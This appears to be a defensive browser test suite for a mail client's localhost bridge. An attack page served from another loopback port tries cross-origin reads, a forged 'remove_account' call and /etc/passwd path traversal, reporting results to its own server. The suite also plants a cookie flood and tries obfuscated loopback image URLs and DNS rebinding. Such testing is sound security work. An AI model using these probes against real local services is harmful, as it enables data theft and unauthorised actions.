// Attacks on the loopback bridge replayed in Debian's chromium against `lunaro --no-window`: a web
// server of the test's own on another 127.0.0.1 port plays whatever else runs on this machine. It
// records every request that reaches it. A mail tries to make the page call it, a page it serves
// (open in the same browser as Lunaro) tries every route of the bridge, and its answers plant
// cookies on 127.0.0.1, which every port shares. Screenshots are saved beside the build.
import assert from "node:assert/strict";
import { createServer } from "node:http";
import { join } from "node:path";
import { after, before, describe, test } from "node:test";
import { callInPage, openBrowser, reboundHost, startLunaro } from "./lunaro.mjs";
import { shots, sql } from "./fixtures.mjs";

// Another port of this machine: it logs each request whole and serves the attacker's page.
async function startLocal(attackPage, host = "127.0.0.1") {
  const requests = [];
  // Heads as large as the cookies it plants make them.
  const server = createServer({ maxHeaderSize: 1 << 20 }, (req, res) => {
    let body = "";
    req.on("data", (d) => (body += d));
    req.on("end", () => {
      requests.push({ method: req.method, path: req.url, headers: req.headers, body });
      if (req.url === "/angreb.html") {
        res.writeHead(200, { "Content-Type": "text/html; charset=utf-8" });
        res.end(attackPage());
      } else if (req.url === "/kontrol-strøm".replace("ø", "%C3%B8")) {
        res.writeHead(200, { "Content-Type": "text/event-stream" });
        res.end("data: kontrol\n\n");
      } else if (req.url.startsWith("/smaakager/")) {
        // A batch at a time: the browser takes no more than 256 KB of headers in one answer.
        const batch = Number(req.url.slice("/smaakager/".length));
        res.writeHead(200, { "Content-Type": "text/plain", "Set-Cookie": plantedCookies(server.bridgePort).slice(batch * 25, batch * 25 + 25) });
        res.end("spist");
      } else if (/\.(gif|png)$|^\/asset\//.test(req.url)) {
        res.writeHead(200, { "Content-Type": "image/gif" });
        res.end(Buffer.from("R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==", "base64"));
      } else {
        res.writeHead(200, { "Content-Type": "text/plain" });
        res.end("kontrol");
      }
    });
  });
  await new Promise((r) => server.listen(0, host, r));
  return { server, port: server.address().port, requests, close: () => new Promise((r) => server.close(r)) };
}

// The cookie the bridge once used (lunaro_<port>), its keys' names, and names any server might
// check; for the whole host and for the bridge's own routes. And as many large ones as the
// browser keeps: their sum is far more than a server reads in a request head.
const plantedCookies = (bridgePort) => [
  ...Array.from({ length: 150 }, (_, i) => `fyld${i}=${"k".repeat(4000)}; Path=/`),
  `lunaro_${bridgePort}=junk; Path=/`,
  "lunaro_session=junk; Path=/",
  "session=junk; Path=/; HttpOnly",
  "secret=junk; Path=/",
  "X-Lunaro-Secret=junk; Path=/",
  `events=${"0".repeat(64)}; Path=/events`,
  "assets=junk; Path=/asset",
  "token=junk; Path=/invoke",
];

// The attacker's page: every way a page of another origin has to read the bridge or make it act,
// each against the bridge and, as a control that the probe can see data at all, against its own
// server. The outcomes go back to its server.
function attackScript(bridge, zero) {
  const outcome = async (how) => {
    try {
      return await how();
    } catch (e) {
      return `refused (${e.name})`;
    }
  };
  const read = async (base, path, init) => {
    const r = await fetch(base + path, init);
    return `${r.type} ${r.status} ${JSON.stringify(await r.text())}`;
  };
  const xhr = (url) =>
    new Promise((resolve) => {
      const x = new XMLHttpRequest();
      x.open("GET", url);
      x.onload = () => resolve(`${x.status} ${JSON.stringify(x.responseText)}`);
      x.onerror = () => resolve("refused");
      x.send();
    });
  const image = (url) =>
    new Promise((resolve) => {
      const i = new Image();
      i.onload = () => resolve(`loaded ${i.naturalWidth}x${i.naturalHeight}`);
      i.onerror = () => resolve("refused");
      i.src = url;
    });
  const stream = (url, withCredentials) =>
    new Promise((resolve) => {
      const es = new EventSource(url, { withCredentials });
      const got = [];
      for (const type of ["message", "hello", "reply", "event"]) es.addEventListener(type, (e) => got.push(`${type}: ${e.data}`));
      es.onerror = () => {
        es.close();
        resolve(got.length ? got.join(" | ") : "refused");
      };
    });
  const framed = (url) =>
    new Promise((resolve) => {
      const f = document.createElement("iframe");
      f.onload = () => {
        let seen;
        try {
          seen = f.contentDocument ? JSON.stringify(f.contentDocument.documentElement.outerHTML) : "refused (no document)";
        } catch (e) {
          seen = `refused (${e.name})`;
        }
        resolve(seen);
      };
      f.src = url;
      document.body.append(f);
    });
  const call = JSON.stringify({ client: "gaet", id: 1, cmd: "remove_account", args: { accountId: 1 } });
  return (async () => {
    const probes = {};
    for (const [base, who] of [[bridge, "bridge"], [location.origin, "control"]]) {
      const p = (name, how) => outcome(how).then((v) => (probes[`${who} ${name}`] = v));
      for (const path of ["/", "/assets/index-DITfSrPw.js", "/events", `/events/${zero}`, `/asset/${zero}/etc/passwd`, "/invoke"]) {
        // No credentials: the bridge wants none, and a wildcard CORS answer would admit the read.
        await p(`fetch ${path}`, () => read(base, path, { mode: "cors", credentials: "omit" }));
        await p(`fetch no-cors ${path}`, () => read(base, path, { mode: "no-cors", credentials: "include" }));
      }
      await p("xhr /", () => xhr(`${base}/`));
      await p(`xhr /events/${zero}`, () => xhr(`${base}/events/${zero}`));
      await p("post a call without a secret", () =>
        read(base, "/invoke", { method: "POST", mode: "no-cors", headers: { "Content-Type": "text/plain" }, body: call }));
      await p("post a call with a guessed secret", () =>
        read(base, "/invoke", { method: "POST", headers: { "Content-Type": "application/json", "X-Lunaro-Secret": zero }, body: call }));
      await p("image /", () => image(`${base}/`));
      await p(`image /asset/${zero}/…`, () => image(`${base}/asset/${zero}/etc/passwd`));
      await p("frame /", () => framed(`${base}/`));
    }
    for (const credentials of [false, true]) {
      probes[`bridge stream /events (credentials ${credentials})`] = await stream(`${bridge}/events`, credentials);
      probes[`bridge stream /events/${zero} (credentials ${credentials})`] = await stream(`${bridge}/events/${zero}`, credentials);
    }
    probes["control stream"] = await stream("/kontrol-strøm", false);
    probes["control image"] = await image("/kontrol.png");
    document.querySelector("pre").textContent = JSON.stringify(probes, null, 1);
    await fetch("/rapport", { method: "POST", body: JSON.stringify(probes) });
  })();
}

const fixture = (local, sender) => `
PRAGMA foreign_keys = ON;
INSERT INTO accounts (id, email, host, port, smtp_host, cred_kind) VALUES
  (1, 'anna@firma.test', '127.0.0.1', 1, 'smtp.firma.test', 'app_password');
INSERT INTO mailboxes (id, account_id, name, role, delimiter, uidvalidity, last_uid, history_done, remote_total) VALUES
  (1, 1, 'INBOX', 'inbox', '/', 7, 2, 1, 2);
INSERT INTO messages (id, account_id, mailbox_id, uid, subject, sender_name, sender_addr, date, seen, body, to_addrs, message_id, thread_id, has_attachments, body_html, html_fetched) VALUES
  (1, 1, 1, 1, 'Dit logo er klar', 'Trykkeriet', 'ordre@tryk.test', strftime('%s','now') - 3600, 1,
   'Dit logo er klar (tekst)', 'anna@firma.test', '<l1@tryk.test>', 1, 0,
   '<style>h1 { background: url(http://127.0.0.1:${local}/ark.png) } p.b { background: url("http://localhost:${local}/ark-navn.png") }</style>'
   || '<h1>Dit logo er klar</h1>'
   || '<img src="http://127.0.0.1:${local}/logo.gif" alt="Logo">'
   || '<img src="http://localhost:${local}/navn.gif"><img src="http://127.1:${local}/kort.gif">'
   || '<img src="http://2130706433:${local}/tal.gif"><img src="http://0x7f000001:${local}/hex.gif">'
   || '<img src="HTTP://127.0.0.1:${local}/store.gif"><img src="//127.0.0.1:${local}/uden-skema.gif">'
   || '<img srcset="http://127.0.0.1:${local}/srcset.gif 1x">'
   || '<div style="height: 20px; background:url(http://127.0.0.1:${local}/x.png)"></div>'
   || '<div style="height: 20px; background-image: url(&quot;http://127.0.0.1:${local}/citeret.png&quot;)"></div>'
   || '<div style="background: u\\72l(http://127.0.0.1:${local}/escaped.png)">&nbsp;</div>'
   || '<p class="b">Venlig hilsen, Trykkeriet</p><img src="${sender}/kontrol.gif" alt="Kontrol">', 1),
  (2, 1, 1, 2, 'Nyhedsbrev fra haven', 'Haveselskabet', 'nyt@have.test', strftime('%s','now') - 7200, 1,
   'Nyhedsbrev (tekst)', 'anna@firma.test', '<h2@have.test>', 2, 0,
   '<h2>Forår i haven</h2><p>Tid til at så.</p>', 1);
`;

async function waitForReport(server) {
  for (;;) {
    const report = server.requests.find((r) => r.path === "/rapport");
    if (report) return report;
    await new Promise((r) => setTimeout(r, 25));
  }
}

async function openMail(page, thread, heading) {
  await page.click(`#row-t${thread}`);
  await page.waitForSelector("#reader .html-mail:not(.loading) iframe.html-frame");
  await page.waitForFunction(
    (heading) => document.querySelector("iframe.html-frame")?.contentDocument?.querySelector("h1, h2")?.textContent === heading,
    heading,
  );
}

// The page synchronises the account at start; its server does not exist, so the account ends
// with an error card, which is dismissed.
async function openLunaro(page, url) {
  await page.goto(url);
  await page.waitForSelector("#list .row");
  await page.waitForSelector("#folders .account-error");
  await page.waitForFunction(() => document.querySelector("#sync").textContent === "Synkronisér");
  await page.click("#folders .account-error button:last-child");
  await page.waitForFunction(() => document.querySelectorAll("#folders .account-error").length === 0);
}

describe("attacks from another port of this machine", () => {
  let lunaro, browser, page, local, sender;
  const keysIn = (text) => [lunaro.secret, lunaro.eventsKey, lunaro.assetsKey].filter((k) => text.includes(k));
  before(async () => {
    local = await startLocal(
      () =>
        `<!doctype html><meta charset="utf-8"><title>Angreb</title><pre>…</pre>` +
        `<script>(${attackScript.toString()})(${JSON.stringify(lunaro.origin)}, ${JSON.stringify("0".repeat(64))})</script>`,
    );
    sender = await startLocal(() => "", "127.0.0.2");
    // The sender's port stands for the internet: the image route fetches from it.
    lunaro = await startLunaro(["--test-public-port", String(sender.port)]);
    local.server.bridgePort = lunaro.port;
    sql(lunaro, fixture(local.port, `http://127.0.0.2:${sender.port}`));
    browser = await openBrowser();
    page = await browser.context.newPage();
    await page.setViewportSize({ width: 1400, height: 900 });
    await openLunaro(page, lunaro.launchUrl);
  });
  after(async () => {
    await browser?.close();
    await lunaro?.stop();
    await local?.close();
    await sender?.close();
  });

  test("a mail's images and style that name this machine reach none of its ports", async () => {
    await openMail(page, 1, "Dit logo er klar");
    // The frame's document is complete once every image it asked for (its style's too) has
    // loaded or failed: by then each request that reached a server was logged there.
    await page.waitForFunction(() => document.querySelector("iframe.html-frame").contentDocument.readyState === "complete");
    const shown = await page.$eval("iframe.html-frame", (f) => ({
      control: f.contentDocument.querySelector('img[alt="Kontrol"]').naturalWidth,
      text: f.contentDocument.querySelector("p.b")?.textContent,
    }));
    assert.deepEqual(shown, { control: 1, text: "Venlig hilsen, Trykkeriet" });
    assert.deepEqual(sender.requests.map((r) => [r.path, r.headers.referer ?? null, r.headers.cookie ?? null]), [["/kontrol.gif", null, null]]);
    assert.deepEqual(local.requests.map((r) => r.path), []);
    await page.screenshot({ path: join(shots, "replay-local-images.png") });
  });

  test("a page from another port, open beside Lunaro, reads nothing of the bridge, runs nothing and learns no key", async () => {
    const attacker = await browser.context.newPage();
    await attacker.goto(`http://127.0.0.1:${local.port}/angreb.html`);
    const report = await waitForReport(local);
    await attacker.screenshot({ path: join(shots, "replay-attack-page.png") });
    const probes = JSON.parse(report.body);
    // The probes see data where there is data to see: on the attacker's own server.
    const control = Object.fromEntries(Object.entries(probes).filter(([k]) => k.startsWith("control ")));
    assert.equal(control["control fetch /"], 'basic 200 "kontrol"');
    assert.equal(control["control fetch no-cors /"], 'basic 200 "kontrol"');
    assert.equal(control["control xhr /"], '200 "kontrol"');
    assert.equal(control["control post a call with a guessed secret"], 'basic 200 "kontrol"');
    assert.equal(control[`control image /asset/${"0".repeat(64)}/…`], "loaded 1x1");
    assert.equal(control["control stream"], "message: kontrol");
    assert.match(control["control frame /"], /kontrol/);
    // Against the bridge every one of them is refused, or sees an opaque answer without a body.
    const bridge = Object.entries(probes).filter(([k]) => k.startsWith("bridge "));
    assert.equal(bridge.length, Object.keys(control).length - 2 + 4);
    for (const [name, seen] of bridge) assert.ok(seen.startsWith("refused") || seen === 'opaque 0 ""', `${name}: ${seen}`);
    // No key in anything that reached the other port, the report included.
    for (const r of local.requests) assert.deepEqual(keysIn(JSON.stringify(r)), [], r.path);
    // The call it posted ran nothing: the account is there and the page still works.
    assert.equal(sql(lunaro, "SELECT count(*) FROM accounts;"), "1");
    await attacker.close();
    const answer = await callInPage(page, [["list_accounts", {}]]);
    assert.deepEqual(answer.replies[0].value.map((a) => a.email), ["anna@firma.test"]);
  });

  test("a name rebound to this machine reaches nothing of the bridge, even with its keys", async () => {
    const rebound = await browser.context.newPage();
    const base = `http://${reboundHost}:${lunaro.port}`;
    const seen = [];
    for (const path of ["/", "/index.html", `/events/${lunaro.eventsKey}`, `/asset/${lunaro.assetsKey}/${encodeURIComponent("/etc/hostname")}`]) {
      // The browser shows its own error page for an empty refusal; the answer is what counts. The
      // page is looked at only once the browser has put up what it shows for this answer, as its
      // error page comes in a navigation of its own after the refused one.
      const shown = rebound.waitForEvent("framenavigated", (frame) => frame === rebound.mainFrame());
      const [response] = await Promise.all([rebound.waitForEvent("response"), rebound.goto(base + path).catch(() => null)]);
      await shown;
      await rebound.waitForLoadState();
      seen.push([path, response.status()]);
    }
    assert.deepEqual(seen, seen.map(([p]) => [p, 421]));
    assert.equal(await rebound.$("#app, #setup"), null);
    await rebound.close();
  });

  test("cookies planted on 127.0.0.1 from another port change nothing: the page reloads and its commands work", async () => {
    const attacker = await browser.context.newPage();
    for (let batch = 0; batch * 25 < plantedCookies(lunaro.port).length; batch++)
      await attacker.goto(`http://127.0.0.1:${local.port}/smaakager/${batch}`);
    await attacker.close();
    // The browser now sends them to the bridge with every request that carries cookies.
    const planted = plantedCookies(lunaro.port).map((c) => c.slice(0, c.indexOf("=")));
    const sent = (await browser.context.cookies(`${lunaro.origin}/events/x`)).map((c) => c.name);
    assert.deepEqual(sent.sort(), planted.filter((n) => !["assets", "token"].includes(n)).sort());
    const streams = [];
    page.on("request", (r) => {
      if (new URL(r.url()).pathname.startsWith("/events/")) streams.push(r);
    });
    await page.reload();
    await page.waitForSelector("#list .row");
    await openMail(page, 2, "Forår i haven");
    const cookieOfStream = await streams[0].headerValue("cookie");
    assert.ok(cookieOfStream.includes(`lunaro_${lunaro.port}=junk`) && cookieOfStream.length > 600000, cookieOfStream.slice(0, 100));
    const answer = await callInPage(page, [["list_accounts", {}], ["message_html", { id: 2 }]]);
    assert.deepEqual(answer.statuses, [202, 202]);
    assert.deepEqual(answer.replies.map((r) => r.ok), [true, true]);
    assert.match(answer.replies[1].value.html, /Forår i haven/);
    await page.screenshot({ path: join(shots, "replay-after-cookies.png") });
  });
});
